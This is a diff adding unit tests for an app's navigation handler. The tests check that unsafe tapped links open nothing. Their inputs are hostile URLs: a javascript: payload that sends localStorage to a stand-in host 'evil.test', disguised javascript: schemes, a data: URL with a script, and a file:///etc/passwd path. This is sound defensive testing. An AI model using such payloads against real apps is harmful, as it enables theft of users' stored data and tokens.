@@ -64,6 +64,28 @@ describe('navigate', () => {
     expect(dispatched).toHaveLength(1);
   });
 
+  it.each([
+    ['a "web" item', { data: { type: 'web', content: { url: 'javascript:fetch("//evil.test/"+localStorage)' } } }],
+    ['a "facebook" item', { data: { type: 'facebook', content: { url: ' JavaScript:alert(1)' } } }],
+    ['a "webView" item', { data: { type: 'webView', url: 'java\tscript:alert(1)' } }],
+    ['a data page', { data: { type: 'web', content: { url: 'data:text/html,<script>alert(1)</script>' } } }],
+    ['a local file', { data: { type: 'webView', url: 'file:///etc/passwd' } }],
+  ])('opens nothing and pushes nothing for %s with a refused address, and keeps the throttle', async (_name, params) => {
+    const { nav, dispatched, tabs } = setup({ allow: [true, false] });
+    await nav.navigate('AppHandler', params);
+    expect(tabs).toEqual([]);
+    expect(dispatched).toEqual([]);
+    // the refused tap took no turn: the next one still opens
+    await nav.navigate('AppHandler', { data: { type: 'news' } });
+    expect(dispatched).toHaveLength(1);
+  });
+
+  it('opens the address the allow-list gives, without its blanks', async () => {
+    const { nav, tabs } = setup();
+    await nav.navigate('AppHandler', web('  https://example.test/a '));
+    expect(tabs.map((t) => t.url)).toEqual(['https://example.test/a']);
+  });
+
   it('drops a navigation the throttle refuses, tab included', async () => {
     const { nav, dispatched, tabs } = setup({ allow: [false, false] });
     await nav.navigate('AppHandler', { data: { type: 'news' } });
